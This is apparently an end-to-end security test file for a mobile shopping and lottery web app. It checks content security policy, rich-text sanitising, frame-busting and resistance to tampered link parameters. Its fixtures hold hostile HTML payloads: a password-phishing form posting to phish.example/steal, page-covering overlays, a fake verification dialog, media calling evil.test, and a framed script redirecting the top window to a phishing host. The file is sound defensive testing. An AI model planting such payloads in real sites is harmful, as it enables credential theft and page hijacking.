import { afterEach, describe, expect, it } from 'vitest'
import type { Locator, Page } from 'playwright-core'
import { endJourney, screen, signInOnScreen, startJourney, type Phone, type Sandbox, tabBar } from '../support/e2e'

// The default one second is short when several journeys share the machine.
const eventually = <T>(fn: () => Promise<T> | T) => expect.poll(fn, { timeout: 10_000 })

/** A phone with no account yet: the welcome offers are its own. */
const NEW_PHONE = '13700137018'

/** Answers `getAdDetail` for one made-up banner id, leaving the others to the sandbox. */
async function fakeBanner(page: Page, id: string, banner: { urlAddress: string; text: string }) {
  await page.route('**/app-admin-server/v1/admin/ad/detail?*', (route) => {
    if (new URL(route.request().url()).searchParams.get('id') !== id) return route.fallback()
    return route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({ code: 1000, message: '', data: { id: Number(id), ...banner } }),
    })
  })
}

describe('the served app under attack', () => {
  let url = ''
  let sandbox: Sandbox
  let phone: Phone

  /** A fresh sandbox and phone; the new phone signed in (through the service) when asked. */
  async function start(signedIn = false) {
    ;({ url, sandbox, phone } = await startJourney(signedIn ? { signedIn: NEW_PHONE } : {}))
  }
  afterEach(() => endJourney(phone, sandbox))

  it('serves the page with its security headers, and the browser refuses an injected inline script', async () => {
    await start()
    const { page } = phone
    const res = await fetch(url)
    expect(res.headers.get('content-security-policy')).toMatch(/script-src 'self'(;|$)/)
    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
    expect(res.headers.get('referrer-policy')).toBe('strict-origin-when-cross-origin')

    await eventually(() => tabBar(page).isVisible()).toBe(true)
    const outcome = await page.evaluate(
      () =>
        new Promise<{ ran: boolean; refused: string }>((resolve) => {
          document.addEventListener(
            'securitypolicyviolation',
            (e) => resolve({ ran: '__injected' in window, refused: e.violatedDirective }),
            { once: true },
          )
          const script = document.createElement('script')
          script.textContent = 'window.__injected = 1'
          document.body.append(script)
        }),
    )
    expect(outcome).toEqual({ ran: false, refused: 'script-src-elem' })
  })

  it.each(['//', '/index.html/', '/%69ndex.html', '//index.html'])(
    'serves the app at %s only under its policy',
    async (spelling) => {
      await start()
      const { page } = phone
      await page.goto('about:blank')
      const res = await page.goto(`${new URL(url).origin}${spelling}`)
      expect(res?.headers()['content-security-policy']).toMatch(/frame-ancestors 'none'/)
      const refused = await page.evaluate(
        () =>
          new Promise<string>((resolve) => {
            document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective), { once: true })
            const script = document.createElement('script')
            script.textContent = 'window.__injected = 1'
            document.body.append(script)
          }),
      )
      expect(refused).toBe('script-src-elem')
    },
  )

  it('keeps an article from taking over the page: no style sheet, overlay, form or app-replacing link, nothing wider than the screen', async () => {
    await start()
    const { page, context } = phone
    await context.route('https://www.example.com/offer', (route) =>
      route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<h1>外部页面</h1>' }),
    )
    const wide = 'x'.repeat(400)
    await fakeBanner(page, '96', {
      urlAddress: '',
      text: `<style>.page__bar{display:none}</style>
        <div style="position:fixed;inset:0;z-index:9999;background-color:#fff">领取奖励</div>
        <form action="https://phish.example/steal"><input name="pwd" placeholder="支付密码"><button>提交</button></form>
        <p><a href="https://www.example.com/offer">查看活动</a></p>
        <pre>${wide}</pre><table><tr>${'<td>列</td>'.repeat(60)}</tr></table>`,
    })
    await page.goto('about:blank')
    await page.goto(`${url}#/pages/Sweepstakes/richTextPage?id=96`)
    const article = screen(page, '/pages/Sweepstakes/richTextPage')
    await eventually(() => article.innerText()).toContain('领取奖励')

    expect(await article.locator('.page__bar').isVisible()).toBe(true)
    expect(await article.getByText('领取奖励').evaluate((el) => getComputedStyle(el).position)).toBe('static')
    expect(await page.locator('form, input[name="pwd"]').count()).toBe(0)
    const sideways = () =>
      page.evaluate(() =>
        [...document.querySelectorAll('section.page:not([hidden]) *')].some(
          (el) => el.getBoundingClientRect().right > innerWidth + 1 && !el.closest('pre, table'),
        ),
      )
    expect(await sideways()).toBe(false)
    expect(await article.locator('.rich-text').evaluate((el) => el.scrollWidth <= el.clientWidth)).toBe(true)
    await phone.shot('security-rich-text-takeover-refused')

    const opened = context.waitForEvent('page')
    await article.getByText('查看活动').click()
    const outside = await opened
    await eventually(() => outside.locator('h1').innerText()).toBe('外部页面')
    expect(await outside.evaluate(() => window.opener)).toBeNull()
    await outside.close()
    expect(await article.isVisible()).toBe(true)
  })

  it('keeps a fake page, media, backgrounds and pictures of another host out of an article, with no policy report', async () => {
    await start()
    const { page } = phone
    const reports: string[] = []
    page.on('console', (m) => {
      if (/Content Security Policy/i.test(m.text())) reports.push(m.text())
    })
    const outside: string[] = []
    await page.route(/evil\.test/, (route) => {
      outside.push(route.request().url())
      return route.abort()
    })
    await fakeBanner(page, '95', {
      urlAddress: '',
      text: `<dialog open style="width:100%;height:100%;margin:0;background-color:#fff">账户异常，请重新验证</dialog>
        <p style="margin-top:calc(0px - 400px)">正文一</p><p style="margin-left:min(-300px, 0px)">正文二</p>
        <table background="/\\evil.test/t.png"><tr><td background="https://evil.test/c.png">单元格</td></tr></table>
        <img src="/\\evil.test/x.png" alt="图一"><img src="/assets/banner/1.png" alt="图二">
        <video src="https://evil.test/v.mp4" autoplay></video><audio src="https://evil.test/a.mp3" autoplay></audio>`,
    })
    await page.goto('about:blank')
    await page.goto(`${url}#/pages/Sweepstakes/richTextPage?id=95`)
    const article = screen(page, '/pages/Sweepstakes/richTextPage')
    await eventually(() => article.innerText()).toContain('正文一')

    expect(await article.locator('dialog, video, audio, source, [background]').count()).toBe(0)
    const bar = await article.locator('.page__bar').boundingBox()
    for (const text of ['正文一', '正文二']) {
      const box = await article.getByText(text).boundingBox()
      expect(box!.y, text).toBeGreaterThanOrEqual(bar!.y + bar!.height)
      expect(box!.x, text).toBeGreaterThanOrEqual(0)
    }
    expect(await article.getByAltText('图一').getAttribute('src')).toBeNull()
    expect(await article.getByAltText('图二').getAttribute('src')).toBe('/assets/banner/1.png')
    await page.waitForTimeout(300)
    expect(outside).toEqual([])
    expect(reports).toEqual([])
    await phone.shot('18-4-article-profile')
  })

  it('keeps the app in place when a framed page tries to navigate the top window', async () => {
    await start()
    const { page } = phone
    const phishing: string[] = []
    await page.route('https://phish.example/**', (route) => {
      phishing.push(route.request().url())
      return route.fulfill({ contentType: 'text/html', body: '<h1>登录</h1>' })
    })
    await page.route('https://www.example.com/takeover', (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: `<h1>活动页面</h1><button id="go" onclick="try { top.location.href = 'https://phish.example/tap' } catch (e) { this.textContent = '被拦截' }">领取</button>
          <script>try { top.location = 'https://phish.example/auto' } catch (e) { document.title = 'blocked' }</script>`,
      }),
    )
    await fakeBanner(page, '97', { urlAddress: 'https://www.example.com/takeover', text: '' })

    await page.goto('about:blank')
    await page.goto(`${url}#/pages/Sweepstakes/web-view?id=97`)
    const web = screen(page, '/pages/Sweepstakes/web-view')
    const frame = page.frameLocator('section.page[data-route="/pages/Sweepstakes/web-view"] iframe')
    await eventually(() => frame.locator('h1').innerText()).toBe('活动页面')
    expect(await web.locator('iframe').getAttribute('referrerpolicy')).toBe('no-referrer')

    await frame.getByRole('button', { name: '领取' }).click()
    await eventually(() => frame.locator('#go').innerText()).toBe('被拦截')
    await page.waitForTimeout(300)
    expect(phishing).toEqual([])
    expect(new URL(page.url()).origin).toBe(new URL(url).origin)
    expect(await web.isVisible()).toBe(true)
    await phone.shot('security-framed-takeover-refused')
  })

  // route data never decides a figure or a change: the attacks below are on a signed-in new phone
  it('signs a new phone in', async () => {
    await start()
    await phone.page.goto(`${url}#/page-login-app/index`)
    await signInOnScreen(phone.page, sandbox, NEW_PHONE)
  })

  const detail = (page: Page) => screen(page, '/pages/sub-reward/RewardDetails')
  const sheet = (page: Page) => page.getByRole('region', { name: '确认订单' })
  const compact = async (l: Locator) => (await l.innerText()).replace(/\s/g, '')

  async function openDetail(page: Page, hash: string) {
    await page.goto('about:blank')
    await page.goto(`${url}#${hash}`)
    await eventually(() =>
      detail(page)
        .getByRole('button', { name: /抽一发/ })
        .innerText(),
    ).toMatch(/￥/)
  }

  /** An operation called as the signed-in phone, straight at the sandbox. */
  async function asPhone<T>(path: string, body: unknown): Promise<T> {
    const token = await phone.page.evaluate(() => JSON.parse(localStorage.getItem('token') ?? '""') as string)
    const res = await fetch(new URL(path, url), {
      method: 'POST',
      headers: { 'content-type': 'application/json', Authorization: `Bearer ${token}` },
      body: JSON.stringify(body),
    })
    return ((await res.json()) as { data: T }).data
  }

  it("a link's discount for another theme changes no price on the detail or the sheet", async () => {
    await start(true)
    const { page } = phone
    await openDetail(page, '/pages/sub-reward/RewardDetails?itemId=6&discountPrice=1')
    expect(await compact(detail(page).getByRole('button', { name: /抽一发/ }))).toBe('抽一发￥49.90')
    await detail(page)
      .getByRole('button', { name: /抽一发/ })
      .click()
    await eventually(() => compact(sheet(page))).toContain('确定购买￥49.90')
    const text = await compact(sheet(page))
    expect(text).toContain('订单金额￥49.90￥49.90×1')
    expect(text).not.toContain('0.01')
    await phone.shot('18-1-link-discount-ignored')
    await sheet(page).getByRole('button', { name: '关闭' }).click()
  })

  it("a first draw opened from the card shows the service's discount on the sheet", async () => {
    await start(true)
    const { page } = phone
    await openDetail(page, '/pages/sub-reward/RewardDetails?itemId=1')
    await detail(page)
      .getByRole('button', { name: /抽一发/ })
      .click()
    await eventually(() => compact(sheet(page))).toContain('确定购买￥0.10')
    expect(await compact(sheet(page))).toContain('订单金额￥0.10首抽￥0.10')
    await phone.shot('23-11-first-draw-discount-line')
    await sheet(page).getByRole('button', { name: '关闭' }).click()
  })

  it('an address form opened from a link starts empty, whatever address the link carries', async () => {
    await start(true)
    const { page } = phone
    const stranger = {
      id: 1,
      userName: '陌生人',
      phone: '13600000000',
      province: '广东省',
      market: '深圳市',
      county: '南山区',
      detailedAddress: '收货点1号',
      status: 1,
    }
    await page.goto('about:blank')
    await page.goto(`${url}#/pages/My/Addaddress?item=${encodeURIComponent(JSON.stringify(stranger))}&idTion=1`)
    const form = screen(page, '/pages/My/Addaddress')
    await form.getByPlaceholder('请输入姓名').waitFor()
    expect(await form.getByPlaceholder('请输入姓名').inputValue()).toBe('')
    expect(await form.getByPlaceholder('请输入详细地址').inputValue()).toBe('')
    expect(await form.getByRole('switch').getAttribute('aria-checked')).toBe('false')
    await phone.shot('18-6-address-link-empty')
  })

  it("a delivery opened from a link shows the goods and units the bag holds, not the link's", async () => {
    await start(true)
    const { page } = phone
    await sandbox.post('/__sandbox/action/user.coins.set', { user: NEW_PHONE, coins: 1000 })
    const won = await asPhone<Array<{ goodsBaseId: number; goodsName: string }>>('app-goods-server/v2/api/box/buy', {
      boxId: 5,
      num: 1,
      useItCoin: true,
    })
    const [goods] = won
    await page.goto('about:blank')
    await page.goto(
      `${url}#/pages-goods/orderConfirmation?goodsId=${goods.goodsBaseId}&goodsNum=99&goodsImage=${encodeURIComponent('/assets/goods/g01.png')}&goodsName=${encodeURIComponent('贴纸一张')}`,
    )
    const confirmation = screen(page, '/pages-goods/orderConfirmation')
    await eventually(() => confirmation.innerText()).toContain(goods.goodsName)
    expect(await confirmation.innerText()).not.toContain('贴纸一张')
    expect((await confirmation.innerText()).replace(/\s/g, '')).toContain('数量:1')
    await phone.shot('18-6-delivery-goods-from-bag')
  })
})
